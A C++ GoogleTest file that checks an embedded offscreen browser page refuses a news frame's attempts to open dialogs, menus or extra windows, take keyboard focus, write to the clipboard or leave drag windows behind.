TEST_F(OffscreenPageTest, TheNewsOpensNoDialogMenuOrWindowAndTheMenusAnswerAfterwards) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    sHandler->setAllowRightMouse([] { return true; });
    const int shownBefore = shownTopLevels();
    ASSERT_GE(shownBefore, 0);
    // The news frame lies right of our page's button, from x = 100.
    struct Case {
        const char* attack;
        const char* page;
        int x, y;
        Uint8 button; // 0: no click
        const char* line;
    } cases[] = {
        {"a hidden frame asks for a password", "/locked.html", 0, 0, 0,
         "page: refused a site's request for a password"},
        {"a file chooser", "/prompts.html", 140, 15, SDL_BUTTON_LEFT,
         "page: refused a file chooser"},
        {"a colour chooser", "/prompts.html", 140, 55, SDL_BUTTON_LEFT,
         "page: refused a colour chooser"},
        {"a drop-down list", "/prompts.html", 140, 95, SDL_BUTTON_LEFT,
         "page: refused a drop-down list's menu"},
        {"the context menu", "/prompts.html", 150, 130, SDL_BUTTON_RIGHT,
         "page: refused a context menu"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.attack);
        resetRefusalLog();
        std::optional<StderrTap> tap(std::in_place);
        addNewsFrame(site + c.page, "left:100px;top:0;width:100px;height:150px");
        EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
        if (c.button != 0) {
            waitForPaints();
            SDL_Event event{};
            event.type = SDL_MOUSEBUTTONDOWN;
            event.button.button = c.button;
            event.button.x = c.x;
            event.button.y = c.y;
            handle(event);
            event.type = SDL_MOUSEBUTTONUP;
            handle(event);
        }
        expectRefusedAlone(*tap, c.line, shownBefore);
        tap.reset();
        removeFrame();
    }
    sHandler->setAllowRightMouse({});
}

// Behind the sandbox that the news frame has: a frame of a site without
// one gets no script dialog, printing, full screen or permission either.
// (A notification needs a permission first.)
TEST_F(OffscreenPageTest, AFrameWithoutTheSandboxGetsNoScriptDialogPrintFullScreenOrPermission) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    const int shownBefore = shownTopLevels();
    const struct {
        int y;
        const char* line;   // the refusal, if any
        const char* report; // what the page tells of the answer, if anything
    } cases[] = {
        {10, "page: refused a script dialog", nullptr},
        {35, "page: refused a script dialog", "confirmed false"},
        {60, "page: refused a script dialog", "prompted null"},
        {85, "page: refused to print", nullptr},
        // Neither is even asked of us: the full screen is off, and the
        // engine denies a frame of another site a permission itself.
        {110, nullptr, "no full screen"},
        {135, nullptr, "permission denied"},
    };
    addFrameTag("<iframe allow=\"fullscreen; geolocation\">", site + "/bare-prompts.html",
                "position:absolute;border:0;left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.y);
        resetRefusalLog();
        std::optional<StderrTap> tap(std::in_place);
        evaluate("window.frameReport = undefined, 1");
        click(140, c.y);
        if (c.report != nullptr) {
            EXPECT_TRUE(pumpUntil(
                [&c] { return evaluate("String(window.frameReport)") == c.report; }))
                << evaluate("String(window.frameReport)");
        }
        expectRefusedAlone(*tap, c.line, shownBefore);
        tap.reset();
    }
    removeFrame();
}

// A held Return on a focused link of the news opens the outside address
// once, however long it is held; a held Backspace in our field deletes a
// character each repeat.
TEST_F(OffscreenPageTest, AHeldKeyOpensOneOutsideAddressAndAHeldBackspaceKeepsDeleting) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    resetRefusalLog();
    std::vector<std::string> opened;
    setLinkOpener([&opened](const std::string& address) { opened.push_back(address); });
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addNewsFrame(site + "/link.html", "left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    click(150, 100); // below the link: it takes the focus
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "focused link"; }));
    std::optional<StderrTap> tap(std::in_place);
    // The keyboard repeats a held key once the page took the down before.
    for (int down = 1; down <= 6; ++down) {
        key(SDLK_RETURN, false, down > 1);
        ASSERT_TRUE(pumpUntil([down] {
            return evaluate("String(window.frameReport)") == "down " + std::to_string(down);
        }));
    }
    key(SDLK_RETURN, true);
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)") == "released"; }));
    // The engine asks for the window once its own question about the link
    // was answered, which on a busy machine may come after the release.
    EXPECT_TRUE(pumpUntil([&opened, &tap] {
        return !opened.empty() && !tap->linesStarting("page: ").empty();
    })) << "opened " << opened.size() << " address(es), logged: " << tap->linesStarting("page: ");
    waitForPaints();
    const std::string lines = tap->linesStarting("page: ");
    tap.reset();
    removeFrame();
    setLinkOpener({});
    EXPECT_EQ(opened, std::vector<std::string>{site + "/launched"});
    EXPECT_EQ(lines, "page: refused the further windows of one click\n");

    evaluate("(function () { var f = document.getElementById('field'); f.value = 'abcde';"
             " return 1; })()");
    click(85, 70); // the field's end
    key(SDLK_BACKSPACE, false);
    for (int i = 0; i < 3; ++i)
        key(SDLK_BACKSPACE, false, true);
    key(SDLK_BACKSPACE, true);
    EXPECT_TRUE(pumpUntil([] { return evaluate("document.getElementById('field').value") == "a"; }))
        << evaluate("document.getElementById('field').value");
}

// A login form on a page slowed on purpose (a key handler, or a press
// handler, that keeps the page busy): what the player types and clicks
// without a pause reaches the page in the order made, so each field gets
// its own text whole.
TEST_F(OffscreenPageTest, TypingAndClicksReachASlowPageInTheOrderMade) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    // Two fields and a button right of our page's own, one under the other.
    const int kFirstY = 20, kSecondY = 50, kSendY = 85, kFormX = 140;
    const struct {
        const char* name;
        int busyKeyMs;   // each key down keeps the page busy so long
        int busyPressMs; // each press in the form, so long
        std::function<void()> play;
        const char* sent; // the fields' texts when the button is clicked
    } cases[] = {
        {"typing, then at once a click on the next field and on the button", 25, 0,
         [&] {
             click(kFormX, kFirstY);
             type("demo");
             click(kFormX, kSecondY);
             type("secret-word1");
             click(kFormX, kSendY);
         },
         "demo|secret-word1"},
        {"a click, then at once typing", 0, 150,
         [&] {
             click(kFormX, kFirstY);
             click(kFormX, kSecondY);
             type("abc");
             click(kFormX, kSendY);
         },
         "|abc"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        evaluate("(function () { var form = document.createElement('div'); form.id = 'login';"
                 " var box = 'position:absolute;left:100px;width:80px;height:20px;margin:0;';"
                 " form.innerHTML = '<input id=\"first\" style=\"' + box + 'top:10px\">'"
                 " + '<input id=\"second\" style=\"' + box + 'top:40px\">'"
                 " + '<button id=\"send\" style=\"' + box + 'top:75px\">send</button>';"
                 " document.body.appendChild(form);"
                 " function busy(ms) { var end = performance.now() + ms;"
                 "   while (performance.now() < end) {} }"
                 " form.addEventListener('keydown', function () { busy(" +
                 std::to_string(c.busyKeyMs) +
                 "); });"
                 " form.addEventListener('mousedown', function () { busy(" +
                 std::to_string(c.busyPressMs) +
                 "); });"
                 " document.getElementById('send').onclick = function () {"
                 "   window.sent = first.value + '|' + second.value; };"
                 " window.sent = undefined; return 1; })()");
        waitForPaints();
        c.play();
        EXPECT_TRUE(pumpUntil([] { return evaluate("typeof window.sent") == "string"; }));
        EXPECT_EQ(evaluate("String(window.sent)"), c.sent);
        evaluate("document.getElementById('login').remove(), 1");
    }
}

// A news page that opens an outside address on every key down: the keys
// that type nothing (Backspace, an arrow, an F-key, Delete, Escape) reach it and open
// nothing; Return and Space, which follow a link or press a button, open
// one address each.
TEST_F(OffscreenPageTest, OnlyReturnAndSpaceOpenAnOutsideAddress) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    resetRefusalLog();
    std::vector<std::string> opened;
    setLinkOpener([&opened](const std::string& address) { opened.push_back(address); });
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addNewsFrame(site + "/keys.html", "left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    const auto clickTheNews = [] {
        evaluate("window.frameReport = undefined, 1");
        click(150, 100);
        return pumpUntil([] { return evaluate("String(window.frameReport)") == "clicked"; });
    };
    ASSERT_TRUE(clickTheNews());
    int downs = 0;
    const auto reached = [&downs] {
        ++downs;
        return pumpUntil([&downs] {
            return evaluate("String(window.frameReport)") == "down " + std::to_string(downs);
        });
    };
    for (const SDL_Keycode sym : {SDLK_BACKSPACE, SDLK_LEFT, SDLK_F5, SDLK_DELETE, SDLK_ESCAPE}) {
        SCOPED_TRACE(SDL_GetKeyName(sym));
        key(sym, false);
        key(sym, true);
        EXPECT_TRUE(reached()) << "the key did not reach the page: "
                               << evaluate("String(window.frameReport)");
    }
    waitForPaints();
    EXPECT_TRUE(opened.empty()) << opened.front();

    key(SDLK_RETURN, false);
    key(SDLK_RETURN, true);
    EXPECT_TRUE(reached()) << evaluate("String(window.frameReport)");
    key(SDLK_SPACE, false);
    SDL_Event text{};
    text.type = SDL_TEXTINPUT;
    std::strcpy(text.text.text, " ");
    handle(text);
    key(SDLK_SPACE, true);
    EXPECT_TRUE(reached());
    removeFrame();
    setLinkOpener({});
    EXPECT_EQ(opened, (std::vector<std::string>{site + "/launched-Enter", site + "/launched-%20"}));
}

// A news page that takes the keyboard every 200 ms: after a click in the
// news and a click in our field, every key typed reaches our field and
// none the site.
TEST_F(OffscreenPageTest, ANewsPageCannotTakeTheKeyboardFromOurField) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    resetRefusalLog();
    evaluate("document.getElementById('field').value = '', 1");
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addNewsFrame(site + "/thief.html", "left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    collectReports();
    click(150, 100);
    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.indexOf('clicked') >= 0") == "true"; }));
    click(50, 70); // our field
    // Typed at a player's pace, over several of the site's takes.
    const std::string typed = "secret-word1";
    for (const char c : typed) {
        type(std::string(1, c));
        const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(60);
        pumpUntil([until] { return std::chrono::steady_clock::now() > until; });
    }
    EXPECT_TRUE(pumpUntil([&typed] {
        return evaluate("document.getElementById('field').value") == typed;
    })) << evaluate("document.getElementById('field').value");
    // The site has looked at its field again since.
    evaluate("window.reports = [], 1");
    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.length > 1") == "true"; }));
    const std::string reports = evaluate("JSON.stringify(window.reports)");
    removeFrame();
    EXPECT_EQ(reports.find("stolen"), std::string::npos) << reports;
    EXPECT_EQ(reports.find("bait [s"), std::string::npos) << reports;
    EXPECT_NE(reports.find("bait []"), std::string::npos) << reports;
}

// A click on a news page's button that copies a command to the clipboard
// and selects another: neither the clipboard nor the desktop's selection
// holds anything the site wrote, and the copy's refusal is logged once.
TEST_F(OffscreenPageTest, ANewsPageWritesNothingToTheClipboardOrTheSelection) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    GtkClipboard* clipboard = gtk_clipboard_get(GDK_SELECTION_CLIPBOARD);
    GtkClipboard* primary = gtk_clipboard_get(GDK_SELECTION_PRIMARY);
    gtk_clipboard_set_text(clipboard, "the player's copy", -1);
    gtk_clipboard_set_text(primary, "the player's selection", -1);
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addNewsFrame(site + "/clipboard.html", "left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    resetRefusalLog();
    std::optional<StderrTap> tap(std::in_place);
    evaluate("window.frameReport = undefined, 1");
    click(140, 15);
    EXPECT_TRUE(pumpUntil([] { return evaluate("String(window.frameReport)").starts_with("copied"); }));
    // What the desktop would read once the page's notices came.
    waitForPaints();
    waitForPaints();
    const auto text = [](GtkClipboard* board) {
        gchar* chars = gtk_clipboard_wait_for_text(board);
        const std::string value = chars != nullptr ? chars : "(nothing)";
        g_free(chars);
        return value;
    };
    const std::string copied = text(clipboard);
    const std::string selected = text(primary);
    const std::string lines = tap->linesStarting("page: ");
    tap.reset();
    removeFrame();
    EXPECT_EQ(copied.find("evil"), std::string::npos) << copied;
    EXPECT_EQ(selected.find("evil"), std::string::npos) << selected;
    EXPECT_EQ(lines.find("page: refused a site's copy to the clipboard\n"),
              lines.rfind("page: refused a site's copy to the clipboard\n"))
        << lines;
    EXPECT_NE(lines.find("page: refused a site's copy to the clipboard\n"), std::string::npos)
        << lines;
}

// A news page's image dragged across the page and let go: no window of the
// drag is left on the screen, and our page still answers a click.
TEST_F(OffscreenPageTest, ADragInTheNewsLeavesNoWindowOnTheScreen) {
    waitForLoad();
    waitForPaints(); // laid out
    focusWindow();
    const int shownBefore = shownTopLevels();
    ASSERT_GE(shownBefore, 0);
    const std::string site = "http://127.0.0.1:" + std::to_string(sSitePort);
    addNewsFrame(site + "/drag.html", "left:100px;top:0;width:100px;height:150px");
    ASSERT_TRUE(pumpUntil([] { return evaluate("String(window.probeLoaded)") == "1"; }));
    waitForPaints();
    collectReports();
    const auto pause = [](int ms) {
        const auto until = std::chrono::steady_clock::now() + std::chrono::milliseconds(ms);
        pumpUntil([until] { return std::chrono::steady_clock::now() > until; });
    };
    sPage->sendMouseMove(140, 40);
    sPage->sendMouseButton(140, 40, PageSink::kLeftButton, false);
    ASSERT_TRUE(pumpUntil([] { return evaluate("window.reports.indexOf('pressed') >= 0") == "true"; }));
    for (int step = 1; step <= 12; ++step) {
        sPage->sendMouseMove(140 - step * 8, 40 + step * 4);
        pause(30);
    }
    sPage->sendMouseButton(44, 88, PageSink::kLeftButton, true);
    pause(300);
    waitForPaints();
    const int shownAfter = shownTopLevels();
    removeFrame();
    EXPECT_EQ(shownAfter, shownBefore);
    EXPECT_TRUE(menusAnswerAClick());
}

} // namespace
